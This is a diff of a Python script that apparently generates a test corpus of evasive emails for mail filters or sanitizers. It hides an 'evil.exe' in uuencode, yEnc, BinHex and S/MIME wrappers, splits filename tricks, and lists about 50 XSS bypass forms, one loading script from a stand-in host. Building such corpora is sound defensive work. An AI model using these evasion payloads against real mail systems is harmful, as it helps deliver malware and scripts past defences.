+    lines = [text[i:i + 64] for i in range(0, len(text), 64)]
+    return b"(This file must be converted with BinHex 4.0)\r\n\r\n" + CRLF.join(lines) + CRLF
+
+
+def inline_files(c):
+    blocks = [("uuencode", uuencode("evil.exe", EXE)), ("uuencode-755", uuencode("evil.exe", EXE, "755")),
+              ("uuencode-0644", uuencode("evil.exe", EXE, "0644")), ("yenc", yenc("evil.exe", EXE)),
+              ("yenc-part", yenc("evil.exe", EXE, part_number=1)), ("binhex", binhex("evil.exe", EXE))]
+    for variant, block in blocks:
+        body = b"See the file below.\r\n\r\n" + block + b"\r\nBye.\r\n"
+        c.add("inline-file", variant + "-text-part", "name", variant + " block in a text/plain part",
+              mail(multipart("=_B", [part(["Content-Type: text/plain"], body)])),
+              wrap=variant in ("uuencode", "yenc", "binhex"))
+        c.add("inline-file", variant + "-no-mime", "name", variant + " block in a mail without MIME fields",
+              b"From: a@x.test\r\nTo: b@y.test\r\nSubject: s\r\n\r\n" + body, wrap=False)
+    body = b"<html><body><pre>\r\n" + uuencode("evil.exe", EXE) + b"</pre></body></html>\r\n"
+    c.add("inline-file", "uuencode-html-part", "name", "uuencode block in a text/html part",
+          mail(multipart("=_B", [part(["Content-Type: text/html"], body)])), wrap=False)
+    for variant, type_ in (("x-uuencode-part", "application/octet-stream"), ("x-uuencode-text-part", "text/plain")):
+        c.add("inline-file", variant, "name", "a %s part in x-uuencode named only by its begin line" % type_,
+              mail(multipart("=_B", [TEXT, part(["Content-Type: " + type_, "Content-Transfer-Encoding: x-uuencode"],
+                                                uuencode("evil.exe", EXE))])))
+
+
+# 14. Scripts in every form a browser runs.
+SCRIPT_FORMS = [
+    ("script-upper", "<SCRIPT>evil()</SCRIPT>"),
+    ("script-slash", "<script/x>evil()</script>"),
+    ("script-newline", "<script\r\n>evil()</script>"),
+    ("script-src", '<script src="http://x.test/e.js"></script>'),
+    ("onload", '<body onload="evil()"><p>a</p></body>'),
+    ("onload-upper", "<BODY ONLOAD=evil()><p>a</p></BODY>"),
+    ("onerror", '<img src="x" onerror="evil()">'),
+    ("onerror-slash", '<img/src="x"/onerror=evil()>'),
+    ("svg-onload", "<svg/onload=evil()>"),
+    ("onclick-tab", '<a href="#"\tonclick\t=\t"evil()">a</a>'),
+    ("onmouseover", '<div onmouseover="evil()">a</div>'),
+    ("ontoggle", '<details open ontoggle="evil()"><summary>a</summary></details>'),
+    ("onfocus-autofocus", '<input autofocus onfocus="evil()">'),
+    ("href-javascript", '<a href="javascript:evil()">a</a>'),
+    ("href-javascript-upper", '<a href="JaVaScRiPt:evil()">a</a>'),
+    ("href-javascript-blanks", '<a href="  javascript:evil()">a</a>'),
+    ("href-javascript-tab", '<a href="java\tscript:evil()">a</a>'),
+    ("href-javascript-newline", '<a href="java\r\nscript:evil()">a</a>'),
+    ("href-javascript-entity-tab", '<a href="jav&#x09;ascript:evil()">a</a>'),
+    ("href-javascript-entity-letter", '<a href="&#106;avascript:evil()">a</a>'),
+    ("href-javascript-entity-nosemicolon", '<a href="&#106&#97&#118&#97&#115&#99&#114&#105&#112&#116&#58evil()">a</a>'),
+    ("href-javascript-entity-colon", '<a href="javascript&colon;evil()">a</a>'),
+    ("href-javascript-entity-hex-zeros", '<a href="&#x0000006A;avascript:evil()">a</a>'),
+    ("href-javascript-control", '<a href="\x01javascript:evil()">a</a>'),
+    ("href-javascript-unquoted", "<a href=javascript:evil()>a</a>"),
+    ("href-vbscript", '<a href="vbscript:evil()">a</a>'),
+    ("iframe-src-javascript", '<iframe src="javascript:evil()"></iframe>'),
+    ("form-action-javascript", '<form action="javascript:evil()"><input type="submit"></form>'),
+    ("formaction-javascript", '<form><button formaction="javascript:evil()">a</button></form>'),
+    ("svg-xlink-javascript", '<svg><a xlink:href="javascript:evil()"><text y="20">a</text></a></svg>'),
+    ("base-javascript", '<base href="javascript:evil()//"><a href="x">a</a>'),
+    ("object-data-javascript", '<object data="javascript:evil()"></object>'),
+    ("iframe-srcdoc", '<iframe srcdoc="&lt;script&gt;evil()&lt;/script&gt;"></iframe>'),
+    ("iframe-data-html", '<iframe src="data:text/html,&lt;script&gt;evil()&lt;/script&gt;"></iframe>'),
+    ("iframe-data-html-base64",
+     '<iframe src="data:text/html;base64,%s"></iframe>' % base64.b64encode(SCRIPT.encode()).decode()),
+    ("object-data-html", '<object data="data:text/html;base64,%s"></object>' % base64.b64encode(SCRIPT.encode()).decode()),
+    ("embed-data-svg",
+     '<embed src="data:image/svg+xml;base64,%s">' %
+     base64.b64encode(b'<svg xmlns="http://www.w3.org/2000/svg" onload="evil()"/>').decode()),
+    ("frame-data-javascript", '<frameset><frame src="data:application/javascript,evil()"></frameset>'),
+    ("meta-refresh-javascript", '<meta http-equiv="refresh" content="0;url=javascript:evil()">'),
+    ("meta-refresh-data",
+     '<meta http-equiv="Refresh" content="0; URL=data:text/html;base64,%s">' % base64.b64encode(SCRIPT.encode()).decode()),
+    ("css-expression-attribute", '<div style="width: expression(evil())">a</div>'),
+    ("css-expression-style", "<style>p { width: expression(evil()); }</style><p>a</p>"),
+    ("css-expression-escaped", '<div style="width: \\65 x\\p\\r\\65 ssion(evil())">a</div>'),
+    ("css-expression-comment", '<div style="width: expr/**/ession(evil())">a</div>'),
+    ("css-url-javascript", '<div style="background: url(javascript:evil())">a</div>'),
+    ("svg-script", "<svg><script>evil()</script></svg>"),
+    ("math-href", '<math><mtext><a href="javascript:evil()">a</a></mtext></math>'),
+    ("comment-split", "<!--><script>evil()</script>-->"),
+]
+
+
+def script_forms(c):
+    for variant, html in SCRIPT_FORMS:
+        page = "<html><body><p>Hello</p>" + html + "</body></html>"
+        c.add("script-form", variant, "script", html, html_mail(page),
+              wrap=variant in ("onload", "href-javascript", "iframe-srcdoc", "css-expression-attribute"))
+    # The same cleaning for HTML attachments, named or not, and for SVG, which browsers run scripts in.
+    onload = '<html><body onload="evil()"><p>a</p></body></html>'
+    svg = '<svg xmlns="http://www.w3.org/2000/svg" onload="evil()"><script>evil()</script></svg>'
+    attachments = [
+        ("html-attachment-unnamed-script", PAGE, ["Content-Type: text/html", "Content-Disposition: attachment"]),
+        ("html-attachment-unnamed-onload", onload, ["Content-Type: text/html", "Content-Disposition: attachment"]),
+        ("html-attachment-named-onload", onload, ["Content-Type: application/octet-stream",
+                                                  'Content-Disposition: attachment; filename="page.htm"']),
+        ("html-attachment-type-only", PAGE, ['Content-Type: text/html; name="page.html"']),
+        ("svg-attachment-named", svg, ['Content-Type: image/svg+xml; name="pic.svg"',
+                                       'Content-Disposition: attachment; filename="pic.svg"']),
+        ("svg-attachment-unnamed", svg, ["Content-Type: image/svg+xml", "Content-Disposition: attachment"]),
+        ("svg-inline", svg, ["Content-Type: image/svg+xml", "Content-Disposition: inline"]),
+        ("svg-by-name", svg, ["Content-Type: application/octet-stream",
+                              'Content-Disposition: attachment; filename="pic.svg"']),
+    ]
+    for variant, doc, headers in attachments:
+        c.add("script-form", variant, "script", " / ".join(headers), with_attachment(html_part(doc, headers)),
+              wrap=variant in ("html-attachment-unnamed-script", "svg-attachment-named"))
+
+
+# 15. Signed and wrapped mails.
+def der(tag, content):
+    n = len(content)
+    if n < 0x80:
+        length = bytes([n])
+    else:
+        size = n.to_bytes((n.bit_length() + 7) // 8, "big")
+        length = bytes([0x80 | len(size)]) + size
+    return bytes([tag]) + length + content
+
+
+def oid(text):
+    parts = [int(x) for x in text.split(".")]
+    out = bytearray([parts[0] * 40 + parts[1]])
+    for p in parts[2:]:
+        chunk = [p & 0x7F]
+        p >>= 7
+        while p:
+            chunk.insert(0, 0x80 | (p & 0x7F))
+            p >>= 7
+        out += bytes(chunk)
+    return der(0x06, bytes(out))
+
+
+def signed_data(content, chunked=False):
+    """A CMS SignedData (RFC 5652) that carries content, with one signer whose signature is not checked."""
+    seq, set_, null = 0x30, 0x31, der(0x05, b"")
+    sha256 = der(seq, oid("2.16.840.1.101.3.4.2.1") + null)
+    if chunked:
+        octets = der(0x24, b"".join(der(0x04, content[i:i + 1000]) for i in range(0, len(content), 1000)))
+    else:
+        octets = der(0x04, content)
+    encap = der(seq, oid("1.2.840.113549.1.7.1") + der(0xA0, octets))
+    issuer = der(seq, der(set_, der(seq, oid("2.5.4.3") + der(0x0C, b"Sender"))))
+    signer = der(seq, der(0x02, b"\x01") + der(seq, issuer + der(0x02, b"\x01")) + sha256 +
+                 der(seq, oid("1.2.840.113549.1.1.1") + null) + der(0x04, b"\0" * 128))
+    signed = der(seq, der(0x02, b"\x01") + der(set_, sha256) + encap + der(set_, signer))
+    return der(seq, oid("1.2.840.113549.1.7.2") + der(0xA0, signed))
+
+
+def signed(c):
+    for hides, inner in (("name", INNER_NAME), ("script", INNER_SCRIPT)):
+        cms = b64(signed_data(inner))
+        c.add("smime", "opaque-top-" + hides, hides, "the whole mail is application/pkcs7-mime signed-data",
+              mail(part(['Content-Type: application/pkcs7-mime; smime-type=signed-data; name="smime.p7m"',
+                         "Content-Transfer-Encoding: base64",
+                         'Content-Disposition: attachment; filename="smime.p7m"'], cms)))
+    inner = INNER_NAME
+    for variant, headers, cms in (
+            ("x-pkcs7-mime", ['Content-Type: application/x-pkcs7-mime; smime-type=signed-data; name="smime.p7m"'],
+             signed_data(inner)),
+            ("p7m-by-name", ['Content-Type: application/octet-stream; name="smime.p7m"'], signed_data(inner)),
+            ("chunked-content", ['Content-Type: application/pkcs7-mime; smime-type=signed-data'],
+             signed_data(inner, chunked=True)),
+            ("no-smime-type", ['Content-Type: application/pkcs7-mime; name="smime.p7m"'], signed_data(inner))):
+        c.add("smime", variant, "name", headers[0],
+              with_attachment(part(headers + ["Content-Transfer-Encoding: base64"], b64(cms))),
+              wrap=variant == "x-pkcs7-mime")
+
+
+# Readings where readers part ways that no family above names.
+def others(c):
+    # Adjacent encoded words of one charset: some readers join their text before decoding it.
+    c.add("encoded-word", "joined-before-decoding", "name", "=?utf-8?B?ZXZpbC5?= =?utf-8?B?leGU=?=",
+          with_attachment(exe_part(named('filename="=?utf-8?B?ZXZpbC5?= =?utf-8?B?leGU=?="'))))
+    c.add("encoded-word", "joined-q-split", "name", "a Q word split inside an escape",
+          with_attachment(exe_part(named('filename="=?utf-8?Q?evil=2?= =?utf-8?Q?Eexe?="'))), wrap=False)
+    # An unclosed comment after an unquoted value: some readers keep it as text.
+    c.add("parameter", "unclosed-comment", "name", "filename=evil(x.exe",
+          with_attachment(exe_part(named("filename=evil(x.exe"))))
+    c.add("parameter", "comment-inside-token", "name", "filename=evil.(x)exe",
+          with_attachment(exe_part(named("filename=evil.(x)exe"))), wrap=False)
+
+
+FAMILIES = [charsets, html_charsets, saved_names, continuations, attached_mail_types, repeated_fields,
+            blank_before_colon, encodings, bare_cr, empty_boundary, xhtml, limits, containers, inline_files,
+            script_forms, signed, others]
+
+
+def main():
+    if len(sys.argv) != 2:
+        sys.exit("usage: attack_mails.py OUTDIR")
+    out = sys.argv[1]
+    os.makedirs(out, exist_ok=True)
+    corpus = Corpus(out)
+    for family in FAMILIES:
+        family(corpus)
+    corpus.finish()
+
+
+if __name__ == "__main__":
+    main()
